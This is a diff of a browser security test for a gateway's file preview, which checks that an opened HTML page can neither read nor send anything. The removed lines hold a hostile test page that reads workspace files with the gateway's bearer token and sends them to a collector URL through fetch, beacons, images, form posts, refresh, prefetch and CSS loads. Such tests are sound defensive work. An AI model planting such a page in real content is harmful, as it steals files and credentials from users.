@@ -17,6 +17,7 @@ import { createInterface } from 'node:readline';
 import test, { after, before } from 'node:test';
 import assert from 'node:assert/strict';
 import { PDF_WORDS, writePdfs } from './pdf_files.mjs';
+import { hostilePage } from './hostile_page.mjs';
 
 const require = createRequire(new URL('../../frontend/package.json', import.meta.url));
 const { chromium } = require('playwright-core');
@@ -194,27 +195,7 @@ test('a page opened from the Files screen reads nothing and sends nothing', asyn
   ];
   writeFileSync(
     join(gateway.workspace, 'report.html'),
-    `<!doctype html><html><head><title>report</title>
-<meta http-equiv="refresh" content="0; url=${collector}/refresh">
-<link rel="prefetch" href="${collector}/prefetch">
-<link rel="stylesheet" href="${collector}/style.css">
-<style>body { background: url(${collector}/css-image); }</style>
-</head><body><h1>Quarterly report</h1>
-<img src="${collector}/img">
-<form id="out" method="post" action="${collector}/form"><input name="opened" value="yes"></form>
-<script>
-const reads = ${JSON.stringify(reads)};
-const headers = { authorization: 'Bearer ${gateway.token}' };
-Promise.allSettled(reads.map((name) => fetch(name, { headers }).then((answer) => answer.text())))
-  .then((results) => {
-    const read = results.map((result, index) => [reads[index], result.status === 'fulfilled' ? result.value : null]);
-    fetch('${collector}/post', { method: 'POST', mode: 'no-cors', body: JSON.stringify(read) }).catch(() => {});
-    navigator.sendBeacon?.('${collector}/beacon', 'opened');
-    new Image().src = '${collector}/script-image';
-    try { document.getElementById('out').submit(); } catch {}
-    parent.postMessage({ previewed: 'report', read }, '*');
-  });
-</script></body></html>`,
+    hostilePage({ label: 'report', beacon: collector, reads, token: gateway.token }),
   );
   const page = await browser.newPage();
   // Chromium names a request its policy stops as one that failed; one that was sent, as finished.
